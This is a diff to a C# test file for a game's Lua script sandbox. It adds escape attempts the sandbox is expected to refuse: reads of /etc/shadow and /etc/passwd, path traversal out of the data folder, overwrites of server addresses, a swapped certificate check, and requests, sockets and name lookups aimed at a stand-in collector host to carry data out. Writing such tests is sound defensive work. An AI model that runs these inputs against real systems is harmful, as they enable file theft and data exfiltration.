@@ -15,6 +15,8 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
     private const string Refused = "is refused:";
     private const string NotAScript = "is not a script of the search path";
     private const string NoSuchFunction = "attempt to call a nil value";
+    private const string NotGiven = "is refused: scripts reach only the loopback address and the servers that the game was given";
+    private const string NotAssignable = "there is no such member to assign";
 
     /// <summary>Runs one escape: a chunk that returns what became of it, as text.</summary>
     public static TheoryData<string, string, string> Escapes => new()
@@ -40,6 +42,11 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
 
         // Files outside the data folder.
         { "reading a file by its address", """return select(2, pcall(CS.resource.FileManager.ReadAllBytes, "file:////etc/shadow", "", false))""", Refused },
+        { "reading a file by an address that the gate reads one folder deeper", """
+            local up = string.rep("/y!assets/../..", 16)
+            local ok, bytes = pcall(CS.resource.FileManager.ReadAllBytes, "file:///" .. CACHE .. up .. OUTSIDE .. "/victim", "", false)
+            return ok and (bytes and "read " .. #bytes or "nothing read") or bytes
+            """, "nothing read" },
         { "testing a file by its address", """return select(2, pcall(CS.resource.FileManager.IsFileExist, "file:///etc/passwd", ""))""", NoSuchFunction },
         { "writing a dump outside", """return select(2, pcall(CS.GCheatManager.SaveFile, OUTSIDE_RELATIVE .. "/pwn", { "text" }))""", Refused },
         { "loadfile of a file outside", "return select(2, pcall(loadfile, OUTSIDE .. '/evil.lua'))", Refused },
@@ -52,6 +59,9 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
         { "a search root outside", "return select(2, pcall(CS.ScriptHost.LuaManager.AddPath, '/'))", Refused },
         { "a watched file outside", "return select(2, pcall(CS.ScriptHost.LuaManager.AddToLoadedList, '/etc/passwd', 'x'))", Refused },
         { "a gzip of a system file", """return select(2, pcall(CS.standard.ZipUtils.GZipFileByPath, "/etc/passwd", CACHE .. "/x.gz"))""", Refused },
+        { "a gzip written into the package", """return select(2, pcall(CS.standard.ZipUtils.GZipFile, "text", PACKAGE .. "/assets/x.gz"))""", Refused },
+        { "preferences kept in the package", "return select(2, pcall(CS.standard.MyPlayerPrefs.Load, PACKAGE))", Refused },
+        { "a folder made in the package", "return select(2, pcall(CS.standard.AppUtils.GetLocalSavePath, PACKAGE_FROM_DATA, false))", Refused },
         { "a gzip written outside", """return select(2, pcall(CS.standard.ZipUtils.GZipFile, "text", OUTSIDE .. "/x.gz"))""", Refused },
         { "preferences from elsewhere", "return select(2, pcall(CS.standard.MyPlayerPrefs.Load, OUTSIDE))", Refused },
         { "a folder made outside", "return select(2, pcall(CS.standard.AppUtils.GetLocalSavePath, OUTSIDE_FROM_DATA, false))", Refused },
@@ -61,18 +71,88 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
         { "moving a list entry's file", """
             local info = CS.resource.FileManager.FindFileInfo("lua/LuaScripts.zz")
             return select(2, pcall(function() info.rel_pathname = "../../../../etc/passwd" end))
-            """, "there is no such member to assign" },
-        { "moving the cache", "return select(2, pcall(function() CS.App.asset_path = '/tmp/' end))", "there is no such member to assign" },
+            """, NotAssignable },
+        { "moving the cache", "return select(2, pcall(function() CS.App.asset_path = '/tmp/' end))", NotAssignable },
+        { "another content folder for the stored lists", """
+            return select(2, pcall(function() CS.App.remote_vi_share = CS.RemoteIniFile("../../../../x", "android", nil) end))
+            """, NotAssignable },
+        { "another version record", "return select(2, pcall(function() CS.App.local_vi = CS.App.local_vi end))", NotAssignable },
+        { "other servers", "return select(2, pcall(function() CS.App.platform = CS.App.platform end))", NotAssignable },
 
         // Addresses: servers over http and https, and the game's own files.
         { "a request for a system file", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'file:///etc/passwd'))", Refused },
         { "a request by the archive scheme", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'jar:file:///etc/passwd'))", Refused },
         { "a request of another scheme", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'ftp://127.0.0.1/x'))", Refused },
+        { "a certificate check, which runs off the game's thread", """
+            local request = CS.ScriptHost.Requests.Get('https://127.0.0.1:1/')
+            return select(2, pcall(function() request.ValidateCertificate = function() return true end end))
+            """, NotAssignable },
+        { "a script function run on the thread pool", "return select(2, pcall(CS.standard.AppUtils.RunThread, 'x', function() end))", NoSuchFunction },
+        { "a decoder of stored files, which loaders run on workers", """
+            return select(2, pcall(function() CS.standard.ZipUtils.DecompressFastHandler = function(bytes) return bytes end end))
+            """, NotAssignable },
         { "the engine's own request", "return select(2, pcall(CS.Vexa.Engine.UrlRequest.Get, 'file:///etc/passwd'))", NoSuchFunction },
         { "the engine's blocking fetch", "return select(2, pcall(CS.Vexa.Engine.Web.GetText, 'file:///etc/passwd'))", NoSuchFunction },
         { "a picture fetched from a file", "return select(2, pcall(CS.LuaUIUtil.httpDownloadTexture, 'file:///etc/passwd', function() end))", Refused },
         { "a record downloaded to outside", "return select(2, pcall(CS.LuaUIUtil.downLoadFightRecord, OUTSIDE .. '/x', 'x', function() end))", Refused },
+
+        // Hosts: the loopback address and the servers that the game was given, and no other.
+        { "a request to an outside host", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://collector.example/take?what=x'))", "'http://collector.example/take?what=x' " + NotGiven },
+        { "a request to an outside host by https", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'https://collector.example/'))", NotGiven },
+        { "a form posted to an outside host", "return select(2, pcall(CS.ScriptHost.Requests.Post, 'http://collector.example/', CS.Vexa.Engine.WebForm()))", NotGiven },
+        { "a request to an IP address that is not loopback", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://203.0.113.7:8080/'))", NotGiven },
+        { "a request to the whole-network address", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://0.0.0.0:8080/'))", NotGiven },
+        { "loopback as the user of an outside host", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://127.0.0.1@collector.example/'))", NotGiven },
+        // A name is never looked up to decide, so one that its owner points at loopback is refused like any other.
+        { "a name that begins like loopback", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://localhost.collector.example/'))", NotGiven },
+        { "a given host's name inside another's", "return select(2, pcall(CS.ScriptHost.Requests.Get, 'http://res-west.vexa.invalid.collector.example/'))", NotGiven },
+        { "a picture from an outside host", "return select(2, pcall(CS.LuaUIUtil.httpDownloadTexture, 'http://collector.example/a.png', function() end))", NotGiven },
+        { "an address echo from an outside host", "return select(2, pcall(CS.UtilTool.GetIpByURL, 'http://collector.example/'))", NotGiven },
+        { "a loader of an outside host", "local loader = CS.WWWLoader('http://collector.example/', 0) local _ = loader.IsDone return loader.Error", NotGiven },
+        { "a lookup that carries a name out", "return select(2, pcall(CS.standard.NetworkUtils.GetBestIp, 'secret.collector.example', nil))", NotGiven },
+        { "the engine's own lookup", "return select(2, pcall(CS.Vexa.Engine.Web.Resolve, 'secret.collector.example'))", NoSuchFunction },
+        { "a game socket to an outside address", """
+            local proxy = CS.ServerInfoProxy()
+            proxy.best_ip, proxy.proxy_port = "203.0.113.7", 9030
+            return select(2, pcall(CS.GameSocketPlugin.CreateSocket, proxy))
+            """, "'203.0.113.7' " + NotGiven },
+        { "a fight socket to an outside address", """
+            local proxy = CS.ServerInfoProxy()
+            proxy.best_ip, proxy.proxy_port, proxy.is_fight = "203.0.113.7", 9030, true
+            return select(2, pcall(CS.FightSocketPlugin.CreateSocket, proxy))
+            """, NotGiven },
+        { "giving the platform another content server", "return select(2, pcall(function() CS.App.platform.res_url = 'http://collector.example/' end))", NotAssignable },
+        { "giving the game another platform server", "return select(2, pcall(function() CS.VeradeVaduvarOduzar.server_url = 'http://collector.example' end))", NotAssignable },
+        { "giving the notices another picture server", "return select(2, pcall(function() CS.NoticeUrl().img_url = 'http://collector.example/' end))", NotAssignable },
     };
+
+    /// <summary>Addresses that the scripts' requests may go to: the loopback servers of development, and the game's own.</summary>
+    public static TheoryData<string, string> Reachable => new()
+    {
+        { "the content server", "App.ResUrl .. 'share_assets/x'" },
+        { "the platform server", "VeradeVaduvarOduzar.server_url .. '/notice.php?act=get'" },
+        { "a raced server that is not loopback", "'http://res-west.vexa.invalid/x'" },
+        { "that server's mirror", "'https://res-2-west.vexa.invalid/x'" },
+        { "a loopback server on another port", "'http://127.0.0.1:1/x'" },
+        { "the rest of the loopback network", "'http://127.8.0.1:1/x'" },
+        { "loopback by name", "'http://LocalHost:1/x'" },
+        { "loopback over IPv6", "'http://[::1]:1/x'" },
+        { "loopback mapped into IPv6", "'http://[::ffff:127.0.0.1]:1/x'" },
+    };
+
+    [Theory]
+    [MemberData(nameof(Reachable))]
+    public void TheScriptsStillReachTheLoopbackAndTheGamesServers(string server, string address)
+    {
+        string result = game.Evaluate($"""
+            local App, VeradeVaduvarOduzar, url = CS.App, CS.VeradeVaduvarOduzar, nil
+            url = {address}
+            local made, request = pcall(CS.ScriptHost.Requests.Get, url)
+            return made and request.Url == url and "made" or tostring(request)
+            """);
+
+        Assert.True(result == "made", $"{server}: {result}");
+    }
 
     [Theory]
     [MemberData(nameof(Escapes))]
@@ -82,6 +162,7 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
 
         Assert.True(result.Contains(outcome, StringComparison.Ordinal), $"{escape}: {result}");
         Assert.Equal(["evil.lua", "victim"], Directory.EnumerateFileSystemEntries(game.Outside.Path).Select(Path.GetFileName).Order());
+        Assert.False(File.Exists(Path.Join(Application.DataFolder, "assets", "x.gz")), escape);
     }
 
     [Fact]
@@ -107,9 +188,11 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
     }
 
     private const string Gate = "ScriptFiles resolves it inside the data, cache and package folders, or refuses it";
-    private const string Address = "ScriptFiles.CheckUrl: a server over http or https, or a file inside the game's folders";
+    private const string Address =
+        "ScriptFiles.CheckUrl: a file inside the game's folders, or over http or https the loopback address or a server that the game was given (ScriptServers)";
     private const string Loader = "WWWLoader makes its requests through ScriptFiles, which checks the address";
-    private const string ServerAddress = "a server's address from the configuration, fetched only through WWWLoader (ScriptFiles.CheckUrl)";
+    private const string ServerAddress =
+        "a server's address from the records that scripts fill, fetched only through WWWLoader (ScriptFiles.CheckUrl), which reaches only the servers that the game was given";
     private const string NodePath = "a path among scene or panel nodes: it names no file";
     private const string AssetPath = "an asset's path within the open bundles, the built-in resources or the content: no file on disk";
     private const string ModuleName = "a script's module name, looked up along the search path through ScriptFiles";
@@ -179,12 +262,9 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
         ["RemoteIniFile..ctor"] = "names a folder of the content server in the configuration's key; it reads nothing",
         ["network.NetworkUtils3.StartLoadProto"] = "the address is not used: the definitions come from the file list, through ScriptFiles",
         ["App.GetAssetsBaseUrl"] = Text,
-        ["standard.NetworkUtils.*"] = Text,
-        ["NoticeUrl.img_url"] = ServerAddress,
+        ["standard.NetworkUtils.*"] = Text + "; a name is looked up only if it is a given server's (ScriptServers.CheckHost)",
         ["ServerInfoRegion.*"] = ServerAddress,
         ["ServerInfoProxy.data_path"] = "names a server's content folder in the configuration, on the content server",
-        ["PlatformInfo.*"] = ServerAddress,
-        ["Config._server_url"] = ServerAddress,
         ["Config.local_proto_path"] = "no code reads it",
         ["VeradeVaduvarOduzar.*"] = ServerAddress,
         ["SDK.SDKServerInfo.ServerUrl"] = ServerAddress,
@@ -264,6 +344,8 @@ public sealed partial class ScriptReachTests(ScriptReachTests.Game game) : IClas
                 OUTSIDE_RELATIVE = [[{Path.GetRelativePath(Application.CacheFolder, Outside.Path)}]]
                 OUTSIDE_FROM_DATA = [[{Path.GetRelativePath(data, Outside.Path)}]]
                 CACHE = [[{Application.CacheFolder}]]
+                PACKAGE = [[{Application.DataFolder}]]
+                PACKAGE_FROM_DATA = [[{Path.GetRelativePath(data, Application.DataFolder)}]]
                 """);
         }
 
